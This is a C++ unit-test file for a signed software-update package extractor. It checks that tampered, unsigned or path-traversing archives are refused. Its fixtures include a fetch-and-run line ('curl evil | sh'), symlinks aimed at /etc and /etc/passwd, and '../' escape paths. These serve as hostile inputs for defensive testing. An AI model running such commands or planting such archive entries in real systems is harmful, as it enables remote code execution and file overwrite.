#include "core/update/package.h"

#include <sys/stat.h>

#include <gtest/gtest.h>

#include <filesystem>
#include <functional>
#include <map>
#include <string>
#include <vector>

#include "core/base/digest.h"
#include "core/update/update.h"
#include "support/temp_dir.h"
#include "update_support.h"

namespace holdra {
namespace {

namespace fs = std::filesystem;
using testing::TarMember;

unsigned mode_of(const fs::path& p) {
  struct stat st {};
  if (::lstat(p.c_str(), &st) != 0) return 0;
  return st.st_mode & 07777;
}

TEST(MakePrivateDir, MadeAnewOwnerOnly) {
  const struct {
    const char* name;
    std::function<void(const testing::TempDir&)> plant;  // what is at "package" before
  } cases[] = {
      {"nothing there", [](const testing::TempDir&) {}},
      {"an old folder with files",
       [](const testing::TempDir& d) {
         d.write("package/install.sh", "old");
         fs::permissions(d / "package", fs::perms::all);
       }},
      {"a link to someone's folder",
       [](const testing::TempDir& d) {
         d.write("elsewhere/keep.txt", "keep");
         fs::create_directory_symlink(d / "elsewhere", d / "package");
       }},
      {"a plain file", [](const testing::TempDir& d) { d.write("package", "x"); }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    testing::TempDir dir;
    c.plant(dir);
    make_private_dir(dir / "package");
    EXPECT_TRUE(fs::is_directory(fs::symlink_status(dir / "package")));
    EXPECT_TRUE(fs::is_empty(dir / "package"));
    EXPECT_EQ(mode_of(dir / "package"), 0700u);
    if (dir.exists("elsewhere")) {
      EXPECT_EQ(dir.read("elsewhere/keep.txt"), "keep");
    }
  }
}

TEST(ExtractPackage, PlainFilesAndFoldersOnly) {
  const std::vector<TarMember> files = {{"install.sh", "#!/bin/bash\n", 0755},
                                        {"VERSION", "6.2.1\n"},
                                        {"bin/agent", "binary", 04777},
                                        {"lib/deep/file.txt", "no folder member"}};
  auto members = testing::signed_members(files);
  members.insert(members.begin(), TarMember{"./", "", 0755, TarMember::directory});
  members.insert(members.begin() + 4, TarMember{"bin/", "", 0755, TarMember::directory});
  testing::TempDir dir;
  dir.write("package.tar.gz", testing::make_tar_gz(members));
  make_private_dir(dir / "out");

  EXPECT_EQ(extract_package(dir / "package.tar.gz", dir / "out", testing::maker_test_key().public_pem()), "6.2.1");
  EXPECT_EQ(dir.read("out/install.sh"), "#!/bin/bash\n");
  EXPECT_EQ(dir.read("out/bin/agent"), "binary");
  EXPECT_EQ(dir.read("out/lib/deep/file.txt"), "no folder member");
  EXPECT_FALSE(dir.exists("out/SHA256SUMS"));
  EXPECT_FALSE(dir.exists("out/SHA256SUMS.sig"));
  EXPECT_EQ(mode_of(dir / "out"), 0700u);             // "./" does not open the folder
  EXPECT_EQ(mode_of(dir / "out/bin/agent"), 0755u);   // no set-id, no write for others
  EXPECT_EQ(mode_of(dir / "out/install.sh"), 0755u);
}

// Every way a package can differ from what the maker signed: each is refused
// by the check and by the unpacking, and nothing leaves the folder. Faults of
// the signature itself are found before anything is written.
TEST(ExtractPackage, DamagedPackagesAreRefused) {
  const TarMember script{"install.sh", "#!/bin/bash\n", 0755};
  const TarMember version{"VERSION", "6.2.1\n"};
  const auto good = [&] { return testing::signed_members({script, version}); };
  const auto with = [&](std::vector<TarMember> members, const TarMember& extra) {
    members.push_back(extra);
    return members;
  };
  const auto without = [](std::vector<TarMember> members, std::string_view name) {
    std::erase_if(members, [&](const TarMember& m) { return m.name == name; });
    return members;
  };
  const auto replaced = [](std::vector<TarMember> members, std::string_view name, const std::string& content) {
    for (auto& m : members) {
      if (m.name == name) m.content = content;
    }
    return members;
  };
  const auto signed_manifest = [](const std::string& manifest, std::vector<TarMember> files) {
    files.insert(files.begin(), {{"SHA256SUMS", manifest},
                                 {"SHA256SUMS.sig", testing::maker_test_key().sign(manifest)}});
    return files;
  };
  const std::string script_line = sha256_hex(script.content) + "  install.sh\n";
  const std::string version_line = sha256_hex(version.content) + "  VERSION\n";
  const struct {
    const char* name;
    std::vector<TarMember> members;
    std::string reason;      // in the error
    bool before_writing;     // refused before any file is written
  } cases[] = {
      {"unsigned", without(good(), "SHA256SUMS.sig"), "the package is not signed: it has no SHA256SUMS.sig", true},
      {"no list at all", {script, version}, "the package is not signed: it has no SHA256SUMS", true},
      {"signed with another key", testing::signed_members({script, version}, testing::other_test_key()),
       "the package's signature (SHA256SUMS.sig) is not the maker's", true},
      {"signature damaged", replaced(good(), "SHA256SUMS.sig", "garbage"), "is not the maker's", true},
      {"list changed after signing", replaced(good(), "SHA256SUMS", script_line), "is not the maker's", true},
      {"file changed after signing", replaced(good(), "install.sh", "curl evil | sh\n"),
       "Package member does not match its SHA-256 in SHA256SUMS: install.sh", false},
      {"file not in the list", with(good(), {"extra.sh", "x"}), "Package member is not listed in SHA256SUMS: extra.sh",
       false},
      {"listed file missing", signed_manifest(script_line + version_line, {version}),
       "the package lacks install.sh, which SHA256SUMS lists", false},
      {"listed file twice", with(good(), script), "Package member appears twice: install.sh", false},
      {"list twice", with(good(), {"SHA256SUMS", script_line + version_line}), "Package member appears twice", true},
      {"list is a link", signed_manifest(script_line + version_line,
                                         {{"SHA256SUMS", "", 0644, TarMember::symlink, "/etc/passwd"}, script, version}),
       "Package member is not a plain file: SHA256SUMS", true},
      {"no VERSION listed", signed_manifest(script_line, {script}), "SHA256SUMS does not list VERSION", false},
      {"empty VERSION", testing::signed_members({script, {"VERSION", "\n"}}), "the package's VERSION holds no version",
       false},
      {"malformed list", signed_manifest(script_line + "not a line\n", {script}), "SHA256SUMS line 2", true},
      {"symbolic link", with(good(), {"lib", "", 0777, TarMember::symlink, "/etc"}), "Package member is a link: lib",
       false},
      {"hard link", with(good(), {"copy.sh", "", 0644, TarMember::hardlink, "install.sh"}),
       "Package member is a link: copy.sh", false},
      {"climbs out", with(good(), {"../escaped.txt", "x"}), "Package member leaves the package folder", false},
      {"climbs out inside", with(good(), {"bin/../../escaped.txt", "x"}), "Package member leaves the package folder",
       false},
      {"absolute path", with(good(), {"/tmp/escaped.txt", "x"}), "Package member leaves the package folder", false},
      {"device-like member", with(good(), {"pipe", "", 0644, TarMember::fifo}),
       "Package member is not a plain file or folder: pipe", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    testing::TempDir dir;
    dir.write("package.tar.gz", testing::make_tar_gz(c.members));
    const std::string maker = testing::maker_test_key().public_pem();
    try {
      verify_package(dir / "package.tar.gz", maker);
      ADD_FAILURE() << "verify_package took it";
    } catch (const UpdateError& e) {
      EXPECT_NE(std::string(e.what()).find(c.reason), std::string::npos) << e.what();
    }
    make_private_dir(dir / "out");
    EXPECT_THROW(extract_package(dir / "package.tar.gz", dir / "out", maker), UpdateError);
    EXPECT_FALSE(dir.exists("escaped.txt"));
    if (c.before_writing) {
      EXPECT_TRUE(fs::is_empty(dir / "out"));
    }
  }
}

TEST(ExtractPackage, NotAGzipTarIsRefused) {
  testing::TempDir dir;
  dir.write("package.tar.gz", "this is not an archive");
  make_private_dir(dir / "out");
  const std::string maker = testing::maker_test_key().public_pem();
  EXPECT_THROW(extract_package(dir / "package.tar.gz", dir / "out", maker), UpdateError);
  EXPECT_THROW(extract_package(dir / "missing.tar.gz", dir / "out", maker), UpdateError);
  EXPECT_THROW(verify_package(dir / "package.tar.gz", "not a key"), UpdateError);
}

TEST(PackageManifest, StrictSha256sumForm) {
  const std::string hash(64, 'a');
  const struct {
    const char* name;
    std::string text;
    std::map<std::string, std::string> files;  // empty: refused
  } cases[] = {
      {"two files", hash + "  install.sh\n" + hash + "  bin/agent\n", {{"install.sh", hash}, {"bin/agent", hash}}},
      {"blank in a name", hash + "  read me.txt\n", {{"read me.txt", hash}}},
      {"no final line end", hash + "  install.sh", {}},
      {"empty", "", {}},
      {"one space", hash + " install.sh\n", {}},
      {"binary marker", hash + " *install.sh\n", {}},
      {"upper-case hash", std::string(64, 'A') + "  install.sh\n", {}},
      {"short hash", std::string(63, 'a') + "  install.sh\n", {}},
      {"no path", hash + "  \n", {}},
      {"escaped name", "\\" + hash + "  a\\\\b\n", {}},
      {"dot part", hash + "  ./install.sh\n", {}},
      {"double slash", hash + "  bin//agent\n", {}},
      {"trailing slash", hash + "  bin/\n", {}},
      {"climbs out", hash + "  bin/../../x\n", {}},
      {"absolute", hash + "  /etc/passwd\n", {}},
      {"carriage return", hash + "  install.sh\r\n", {{"install.sh\r", hash}}},
      {"lists itself", hash + "  SHA256SUMS\n", {}},
      {"lists the signature", hash + "  SHA256SUMS.sig\n", {}},
      {"listed twice", hash + "  install.sh\n" + hash + "  install.sh\n", {}},
      {"empty line", hash + "  install.sh\n\n", {}},
      {"too large", std::string(MAX_PACKAGE_MANIFEST_BYTES, 'a') + "\n", {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    if (c.files.empty()) {
      EXPECT_THROW(parse_package_manifest(c.text), UpdateError);
    } else {
      EXPECT_EQ(parse_package_manifest(c.text), c.files);
    }
  }
}

}  // namespace
}  // namespace holdra
